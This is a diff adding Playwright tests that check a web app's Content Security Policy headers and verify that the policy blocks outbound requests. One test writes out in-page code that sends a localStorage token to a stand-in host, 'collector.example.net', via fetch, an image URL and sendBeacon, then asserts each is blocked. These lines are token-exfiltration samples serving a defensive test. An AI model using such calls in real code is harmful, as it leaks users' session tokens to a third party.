@@ -1,5 +1,6 @@
 import { expect, test, type Page } from '@playwright/test';
 
+import { contentSecurityPolicy } from '../../scripts/web-csp';
 import { API_URL, freshPhoneDigits, idle, signIn, useEnglish } from '../helpers';
 
 // A 1 by 1 PNG standing in for the transfer screenshot.
@@ -40,6 +41,83 @@ test.describe('content security policy', () => {
       return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true;
     });
     expect(ran).toBe(false);
+  });
+
+  test('the hosting sends the policy with what only a header carries', async ({ page }) => {
+    const response = await page.goto('/');
+    const headers = response!.headers();
+    expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
+    expect(headers['content-security-policy']).toContain("script-src 'self';");
+    expect(headers['x-content-type-options']).toBe('nosniff');
+    expect(headers['referrer-policy']).toBe('no-referrer');
+  });
+
+  test("a production page's script can reach the backend and the media hosts, and nowhere else", async ({
+    page,
+  }) => {
+    // A production page on its own origin, with the policy a release build gets; nothing here
+    // goes to the network: every request is answered in the browser.
+    const policy = contentSecurityPolicy({
+      appEnv: 'production',
+      apiUrl: 'https://api.example.com/api/v1/',
+      mediaOrigins: 'https://media.example.com',
+    });
+    const reached: string[] = [];
+    await page.route('**/*', (route) => {
+      const url = route.request().url();
+      if (url === 'https://app.example.com/') {
+        return route.fulfill({
+          contentType: 'text/html',
+          body: `<!doctype html><html><head><meta http-equiv="Content-Security-Policy" content="${policy}"></head><body></body></html>`,
+        });
+      }
+      reached.push(url);
+      return route.fulfill({
+        status: 200,
+        contentType: 'image/png',
+        body: SCREENSHOT,
+        headers: { 'Access-Control-Allow-Origin': '*' },
+      });
+    });
+    await recordViolations(page);
+    await page.goto('https://app.example.com/');
+    await page.evaluate(async () => {
+      const token = localStorage.getItem('token') ?? 'the-token';
+      const picture = (src: string) =>
+        new Promise<void>((resolve) => {
+          const image = new Image();
+          image.onload = image.onerror = () => resolve();
+          image.src = src;
+        });
+      const tryFetch = (url: string) =>
+        fetch(url).then(
+          () => undefined,
+          () => undefined,
+        );
+      // Out: the three ways a script sends a token away.
+      await tryFetch(`https://collector.example.net/f?t=${token}`);
+      await picture(`https://collector.example.net/i?t=${token}`);
+      navigator.sendBeacon(`https://collector.example.net/b?t=${token}`, token);
+      // In: what the app itself needs.
+      await tryFetch('https://api.example.com/api/v1/me');
+      await picture('https://media.example.com/banner.png');
+      await tryFetch('https://media.example.com/uploads/a.png');
+    });
+    await expect.poll(async () => (await violations(page)).length).toBeGreaterThanOrEqual(3);
+    const seen = (await violations(page)).map((seen) => seen.replace(/\?.*$/, ''));
+    expect(seen.sort()).toEqual([
+      'connect-src https://collector.example.net/b',
+      'connect-src https://collector.example.net/f',
+      'img-src https://collector.example.net/i',
+    ]);
+    expect(reached.filter((url) => url.includes('collector'))).toEqual([]);
+    expect(reached).toEqual(
+      expect.arrayContaining([
+        'https://api.example.com/api/v1/me',
+        'https://media.example.com/banner.png',
+        'https://media.example.com/uploads/a.png',
+      ]),
+    );
   });
 
   test('sign-in, the tabs with their pictures and a top-up with a screenshot run under it', async ({
